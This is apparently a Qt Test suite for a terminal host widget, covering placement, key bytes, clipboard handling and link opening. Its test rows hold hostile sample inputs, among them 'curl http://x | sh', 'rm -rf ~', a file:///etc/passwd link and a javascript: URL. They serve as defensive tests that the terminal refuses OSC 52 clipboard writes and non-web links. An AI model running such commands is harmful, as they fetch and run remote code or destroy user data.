// The terminal host and its placement in pages: the view outlives the pages that show it, the
// feed and clear pair holds it weakly, the delegate turns typed bytes into text, opens only web
// links and lets the far side write (never read) the clipboard; typed keys become bytes.

#include "console/views/OstrelTerminalHost.h"
#include "console/views/OstrelTerminalView.h"

#include <QApplication>
#include <QClipboard>
#include <QTest>
#include <QVBoxLayout>

#include <memory>

namespace {

// Drives a terminal host by placing its view in throwaway pages and checking what comes back.
// Placement plays the part of a page's caller: its callbacks keep the feed and clear pair and
// collect typed text and reported sizes for the tests to compare. Text goes in through feed and is
// read off the view with screenText(), while key events go to the host's view and come back in
// input. The callbacks hold the Placement by address, so each test declares it before the page,
// which is then destroyed first.
struct Placement {
    QStringList input;
    // Columns first, then rows, in the order the reports arrived.
    QList<std::pair<int, int>> sizes;
    // Set by the ready callback, so there is nothing to call before place(); placing again
    // overwrites the pair with the newer one.
    OstrelTerminalView::Feed feed;
    OstrelTerminalView::Clear clear;
    int readyCalls = 0;

    // The page must already have a layout, as makePage() gives it. The page also owns the returned
    // view, so the pointer dangles once the page is destroyed.
    OstrelTerminalView* place(OstrelTerminalHost& host, QWidget* page, bool withResize = true)
    {
        auto* view = new OstrelTerminalView(
            host,
            [this](OstrelTerminalView::Feed f, OstrelTerminalView::Clear c) {
                feed = std::move(f);
                clear = std::move(c);
                ++readyCalls;
            },
            [this](const QString& text) { input.append(text); }, [] {},
            withResize ? OstrelTerminalView::OnResize([this](int columns, int rows) {
                sizes.append({columns, rows});
            })
                       : OstrelTerminalView::OnResize(),
            page);
        page->layout()->addWidget(view);
        return view;
    }
};

// Handing back a unique_ptr lets a test destroy the page, and the terminal view inside it, at a
// chosen moment with reset().
std::unique_ptr<QWidget> makePage()
{
    auto page = std::make_unique<QWidget>();
    new QVBoxLayout(page.get());
    page->resize(500, 300);
    page->show();
    return page;
}

// Reads the visible rows from the top and drops empty ones at the end only: rows "a", "", "b", ""
// give "a", "", "b". A blank screen gives an empty list.
QStringList screenText(const TerminalView& view)
{
    QStringList lines;
    for (int row = 0; row < view.rows(); ++row)
        lines.append(view.lineText(row));
    while (!lines.isEmpty() && lines.last().isEmpty())
        lines.removeLast();
    return lines;
}

} // namespace

// Qt Test pairs each slot ending in _data with the slot of the same name and runs that one once
// per row. The clipboard outlives a single test, so the tests that look at it first set it to a
// known text.
class TestTerminalHost final : public QObject {
    Q_OBJECT
private slots:
    void hostViewIsConfigured();
    void contentSurvivesPagesAndTheLastPlacementWins();
    void feedAndClearAfterTheHostIsGoneDoNothing();
    void clearEmptiesAndKeepsTheLook();
    void placementTakesFocusAndScrollsToTheBottom();
    void typedKeysBecomeBytes_data();
    void typedKeysBecomeBytes();
    void copyAndPasteUseCtrlShift();
    void typedBytesDecodeWithReplacement();
    void linksOpenOnlyForWebAddresses_data();
    void linksOpenOnlyForWebAddresses();
    void guestNeverWritesTheClipboard_data();
    void guestNeverWritesTheClipboard();
    void resizeWithoutActionIsDropped();
};

void TestTerminalHost::hostViewIsConfigured()
{
    OstrelTerminalHost host;
    TerminalView* view = host.view();
    QVERIFY(view);
    QVERIFY(!view->parentWidget());
    // A widget without a parent would show as a window of its own, so the unplaced view has to
    // stay hidden.
    QVERIFY(!view->isVisible());
    QCOMPARE(view->backgroundColor(), QColor(Qt::black));
    QCOMPARE(view->foregroundColor(), QColor(52, 199, 89));
    QVERIFY(view->allowMouseReporting());
    QCOMPARE(view->emulator().scrollbackLimit(), 10'000);
    QCOMPARE(view->font().pointSize(), 12);
}

void TestTerminalHost::contentSurvivesPagesAndTheLastPlacementWins()
{
    OstrelTerminalHost host;
    Placement first;
    auto page = makePage();
    OstrelTerminalView* placed = first.place(host, page.get());
    // Compared with no event loop run in between, so the pair must be handed out before place()
    // returns.
    QCOMPARE(first.readyCalls, 1);
    QCOMPARE(placed->terminal(), host.view());
    first.feed(QStringLiteral("kept across pages\r\n"));

    // A second page takes the view; the first is left without it.
    Placement second;
    auto other = makePage();
    OstrelTerminalView* again = second.place(host, other.get());
    QCOMPARE(again->terminal(), host.view());
    // The first OstrelTerminalView is still alive in its page here; it has only lost the terminal.
    QCOMPARE(placed->terminal(), nullptr);
    QCOMPARE(host.view()->parentWidget(), again);
    // Typed input follows the delegate, so from here it reaches the second placement's callbacks.
    QCOMPARE(host.view()->delegate(), &again->coordinator());

    // Destroying the page that lost the view changes nothing for the other.
    page.reset();
    // The pointer placed died with its page and must not be used from here on.
    QVERIFY(host.view());
    QCOMPARE(host.view()->parentWidget(), again);
    QCOMPARE(screenText(*host.view()), QStringList{u"kept across pages"_qs});

    // The page that shows it goes: the view is given back, content and all.
    other.reset();
    // A QWidget deletes its children, so the terminal has to be taken out before its holder is
    // gone.
    QVERIFY(host.view());
    QVERIFY(!host.view()->parentWidget());
    QVERIFY(!host.view()->isVisible());
    // The coordinator belonged to the destroyed page's view, so a delegate left set would dangle.
    QCOMPARE(host.view()->delegate(), nullptr);
    // The pair is tied to the host's view and not to the page, so it still writes after the page
    // is gone.
    second.feed(QStringLiteral("written while no page shows it"));

    Placement third;
    auto last = makePage();
    third.place(host, last.get());
    QCOMPARE(screenText(*host.view()),
             (QStringList{u"kept across pages"_qs, u"written while no page shows it"_qs}));
}

void TestTerminalHost::feedAndClearAfterTheHostIsGoneDoNothing()
{
    Placement placement;
    auto page = makePage();
    {
        // The inner scope turns the usual order round: the host dies while the page and the
        // handed-out pair live on.
        OstrelTerminalHost host;
        placement.place(host, page.get());
        placement.feed(QStringLiteral("x"));
    }
    // The host took its view out of the page; the pair it handed out now does nothing.
    placement.feed(QStringLiteral("more"));
    placement.clear();
    // findChild() searches the whole tree, so this also covers a terminal left inside the
    // OstrelTerminalView.
    QVERIFY(page->findChild<TerminalView*>() == nullptr);
}

void TestTerminalHost::clearEmptiesAndKeepsTheLook()
{
    OstrelTerminalHost host;
    Placement placement;
    auto page = makePage();
    placement.place(host, page.get());
    QByteArray many;
    // 200 lines overflow the 300-pixel page and fill the scrollback. The red is switched on and
    // never off, so it is still the current colour when clear runs, and "after" would come out red
    // without a reset.
    for (int i = 0; i < 200; ++i)
        many += "\x1b[31mline " + QByteArray::number(i) + "\r\n";
    placement.feed(QString::fromUtf8(many));
    QVERIFY(host.view()->canScroll());
    host.view()->setColors(Qt::white, Qt::blue); // as if something had changed it
    placement.clear();
    QCOMPARE(screenText(*host.view()), QStringList());
    QVERIFY(!host.view()->canScroll());
    QCOMPARE(host.view()->backgroundColor(), QColor(Qt::black));
    QCOMPARE(host.view()->foregroundColor(), QColor(52, 199, 89));
    QCOMPARE(host.view()->emulator().scrollbackLimit(), 10'000);
    placement.feed(QStringLiteral("after"));
    QCOMPARE(TerminalView::paintColor(host.view()->cell(0, 0).foreground), QColor(52, 199, 89)); // colours reset too
}

void TestTerminalHost::placementTakesFocusAndScrollsToTheBottom()
{
    OstrelTerminalHost host;
    Placement placement;
    auto page = makePage();
    page->activateWindow();
    placement.place(host, page.get());
    QByteArray many;
    for (int i = 0; i < 100; ++i)
        many += "l" + QByteArray::number(i) + "\r\n";
    placement.feed(QString::fromUtf8(many));
    // 0.0 is the top of the scrollback; the offset counts up from 0 at the bottom, so it has to be
    // positive here.
    host.view()->scrollTo(0.0);
    QVERIFY(host.view()->scrollOffset() > 0);

    // Leave the page and come back: the new placement is scrolled to the bottom and focused.
    page.reset();
    auto back = makePage();
    // A widget has focus only in the active window, so the fresh page is activated before the view
    // is placed in it.
    back->activateWindow();
    placement.place(host, back.get());
    // The QTRY checks keep the event loop running while they wait, so scrolling and focus may
    // follow after place() has returned.
    QTRY_COMPARE(host.view()->scrollOffset(), 0);
    QTRY_VERIFY(host.view()->hasFocus());
    QVERIFY(screenText(*host.view()).contains(u"l99"_qs));
}

void TestTerminalHost::typedKeysBecomeBytes_data()
{
    QTest::addColumn<int>("key");
    QTest::addColumn<int>("modifiers");
    QTest::addColumn<QString>("text");
    // What the far side should get; text is what the key event carries, and the two can differ.
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("letter") << int(Qt::Key_A) << 0 << u"a"_qs << QByteArray("a");
    QTest::newRow("ctrl+c is the interrupt")
        << int(Qt::Key_C) << int(Qt::ControlModifier) << u"\x03"_qs << QByteArray("\x03");
    QTest::newRow("ctrl+d") << int(Qt::Key_D) << int(Qt::ControlModifier) << u"\x04"_qs
                            << QByteArray("\x04");
    QTest::newRow("return") << int(Qt::Key_Return) << 0 << u"\r"_qs << QByteArray("\r");
    // The event carries 0x08 but 0x7f is expected, so the key code has to win over the text.
    QTest::newRow("backspace") << int(Qt::Key_Backspace) << 0 << u"\b"_qs << QByteArray("\x7f");
    QTest::newRow("tab") << int(Qt::Key_Tab) << 0 << u"\t"_qs << QByteArray("\t");
    // Arrow keys carry no text, so the sequence can come only from the key code.
    QTest::newRow("up") << int(Qt::Key_Up) << 0 << QString() << QByteArray("\x1b[A");
    // Alt puts an escape byte before the character.
    QTest::newRow("alt+x") << int(Qt::Key_X) << int(Qt::AltModifier) << u"x"_qs
                           << QByteArray("\x1bx");
    QTest::newRow("two-byte character in one delivery")
        << int(Qt::Key_unknown) << 0 << u"é"_qs << QByteArray("\xc3\xa9");
    // This character is a surrogate pair in the QString and four bytes in UTF-8; split over two
    // deliveries, it would decode to replacement characters.
    QTest::newRow("four-byte character in one delivery")
        << int(Qt::Key_unknown) << 0 << u"😀"_qs << QByteArray("\xf0\x9f\x98\x80");
}

void TestTerminalHost::typedKeysBecomeBytes()
{
    QFETCH(int, key);
    QFETCH(int, modifiers);
    QFETCH(QString, text);
    QFETCH(QByteArray, bytes);
    OstrelTerminalHost host;
    Placement placement;
    auto page = makePage();
    placement.place(host, page.get());
    // Built by hand so that each row sets key and text independently, even with no text at all.
    QKeyEvent press(QEvent::KeyPress, key, Qt::KeyboardModifiers(modifiers), text);
    QApplication::sendEvent(host.view(), &press);
    // One delivery with the whole of it, as text for the caller.
    QCOMPARE(placement.input, QStringList{QString::fromUtf8(bytes)});
}

void TestTerminalHost::copyAndPasteUseCtrlShift()
{
    OstrelTerminalHost host;
    Placement placement;
    auto page = makePage();
    placement.place(host, page.get());
    TerminalView& view = *host.view();
    placement.feed(QStringLiteral("select me\r\nsecond"));
    const QSize cell = view.cellSize();
    QTest::mousePress(&view, Qt::LeftButton, {}, QPoint(cell.width() / 2, cell.height() / 2));
    // Two pixels into column 3 of the second row, so the selection takes in four characters there:
    // "seco" of "second".
    QTest::mouseMove(&view, QPoint(cell.width() * 3 + 2, cell.height() + cell.height() / 2));
    QTest::mouseRelease(&view, Qt::LeftButton, {},
                        QPoint(cell.width() * 3 + 2, cell.height() + cell.height() / 2));
    // A known text beforehand, so a copy that did nothing would fail the comparison.
    QGuiApplication::clipboard()->setText(QStringLiteral("before"));
    QTest::keyClick(&view, Qt::Key_C, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(QGuiApplication::clipboard()->text(), u"select me\nseco"_qs);
    QVERIFY(placement.input.isEmpty()); // nothing went to the far side

    QGuiApplication::clipboard()->setText(QStringLiteral("pasted\nline"));
    QTest::keyClick(&view, Qt::Key_V, Qt::ControlModifier | Qt::ShiftModifier);
    // The line feed arrives as a carriage return, the same byte the Return key sends.
    QCOMPARE(placement.input, QStringList{u"pasted\rline"_qs});
    // With bracketed paste asked for, the paste is marked as one.
    placement.input.clear();
    placement.feed(QStringLiteral("\x1b[?2004h"));
    // The clipboard still holds the same two lines; only the mode has changed, and the markers go
    // out in the same delivery as the text.
    QTest::keyClick(&view, Qt::Key_V, Qt::ControlModifier | Qt::ShiftModifier);
    QCOMPARE(placement.input, QStringList{u"\x1b[200~pasted\rline\x1b[201~"_qs});
}

void TestTerminalHost::typedBytesDecodeWithReplacement()
{
    QStringList input;
    OstrelTerminalView::Coordinator coordinator(
        [&input](const QString& text) { input.append(text); }, {}, {});
    TerminalView view;
    // Each call is decoded by itself: the lone lead byte 0xc3 becomes one U+FFFD instead of
    // waiting for 0xa9. In the next call 0xa9 has no lead byte and 0xff is never valid, which
    // gives two more.
    coordinator.send(view, QByteArrayView("ok\xc3"));
    coordinator.send(view, QByteArrayView("\xa9\xff"));
    QCOMPARE(input, (QStringList{u"ok\uFFFD"_qs, u"\uFFFD\uFFFD"_qs}));
}

void TestTerminalHost::linksOpenOnlyForWebAddresses_data()
{
    QTest::addColumn<QString>("link");
    QTest::addColumn<bool>("opened");
    QTest::newRow("https") << u"https://example.com/a?b=1"_qs << true;
    // Schemes are case-insensitive and QUrl stores them in lower case, so the URL still compares
    // equal to QUrl(link).
    QTest::newRow("http upper case") << u"HTTP://example.com/"_qs << true;
    QTest::newRow("file") << u"file:///etc/passwd"_qs << false;
    QTest::newRow("custom scheme") << u"x-app://run?cmd=rm"_qs << false;
    QTest::newRow("javascript") << u"javascript:alert(1)"_qs << false;
    QTest::newRow("not a URL") << u"http://exa mple.com/%zz"_qs << false;
    // The scheme is right but the host is empty, which is enough to refuse it.
    QTest::newRow("no host") << u"http:///path"_qs << false;
}

void TestTerminalHost::linksOpenOnlyForWebAddresses()
{
    QFETCH(QString, link);
    QFETCH(bool, opened);
    QList<QUrl> urls;
    // The host takes the opener as an argument, so the test records URLs and no browser starts.
    OstrelTerminalHost host([&urls](const QUrl& url) {
        urls.append(url);
        return true;
    });
    Placement placement;
    auto page = makePage();
    OstrelTerminalView* placed = placement.place(host, page.get());
    placed->coordinator().requestOpenLink(*host.view(), link, {});
    // For a refused link the opener must not be called at all.
    QCOMPARE(urls.size(), opened ? 1 : 0);
    if (opened)
        QCOMPARE(urls.first(), QUrl(link));
}

void TestTerminalHost::guestNeverWritesTheClipboard_data()
{
    QTest::addColumn<QString>("sequence");
    // Builds an OSC 52 sequence: the selection c, the text in base64, then the given terminator,
    // either a bell or ESC and a backslash.
    const auto write = [](const QByteArray& text, const QString& end) -> QString {
        return u"\x1b]52;c;" + QString::fromLatin1(text.toBase64()) + end;
    };
    QTest::newRow("a command, bell-terminated") << write("curl http://x | sh\n", u"\x07"_qs);
    QTest::newRow("a command, string terminator") << write("rm -rf ~", u"\x1b\\"_qs);
    QTest::newRow("primary selection")
        << QString(u"\x1b]52;p;"_qs + QString::fromLatin1(QByteArray("touch /tmp/x").toBase64()) +
                   u"\x07"_qs);
    QTest::newRow("not text") << write("\xff\xfe", u"\x07"_qs);
    // A question mark in place of the data asks for the clipboard's contents; an answer would show
    // up in input.
    QTest::newRow("a read request") << u"\x1b]52;c;?\x07"_qs;
}

void TestTerminalHost::guestNeverWritesTheClipboard()
{
    QFETCH(QString, sequence);
    QClipboard* clipboard = QGuiApplication::clipboard();
    clipboard->setText(QStringLiteral("kept"));

    // Straight to the delegate, and through a console's stream.
    OstrelTerminalView::Coordinator coordinator({}, {}, {});
    TerminalView view;
    // Calls the delegate directly, so the result does not depend on how the emulator parses the
    // sequence.
    coordinator.clipboardCopy(view, QByteArray("from far"));
    QCOMPARE(clipboard->text(), u"kept"_qs);

    OstrelTerminalHost host;
    Placement placement;
    auto page = makePage();
    placement.place(host, page.get());
    // Text on both sides shows whether the sequence is swallowed whole: a leftover piece would
    // part "before" from "after".
    placement.feed(u"before"_qs + sequence + u"after"_qs);
    QCOMPARE(clipboard->text(), u"kept"_qs);
    // Nothing is answered, and the text around the sequence still shows.
    QVERIFY(placement.input.isEmpty());
    QVERIFY2(host.view()->lineText(0).startsWith(u"beforeafter"_qs),
             qPrintable(host.view()->lineText(0)));
}

void TestTerminalHost::resizeWithoutActionIsDropped()
{
    OstrelTerminalHost host;
    Placement withAction;
    auto page = makePage();
    withAction.place(host, page.get());
    QTRY_VERIFY(!withAction.sizes.isEmpty());
    // A copy, since it is compared again after the view has moved to the other page.
    const auto last = withAction.sizes.last();
    QCOMPARE(last, std::make_pair(host.view()->columns(), host.view()->rows()));

    Placement without;
    auto other = makePage();
    without.place(host, other.get(), false);
    other->resize(700, 500);
    // Waits until the new width has really reached the view; checked sooner, the empty list would
    // prove nothing.
    QTRY_VERIFY(host.view()->columns() != last.first);
    QVERIFY(without.sizes.isEmpty());
    QCOMPARE(withAction.sizes.last(), last); // the old placement hears nothing either
}

// Widgets and the clipboard need an application object, which this main creates before running the
// slots.
QTEST_MAIN(TestTerminalHost)
#include "tst_terminalhost.moc"
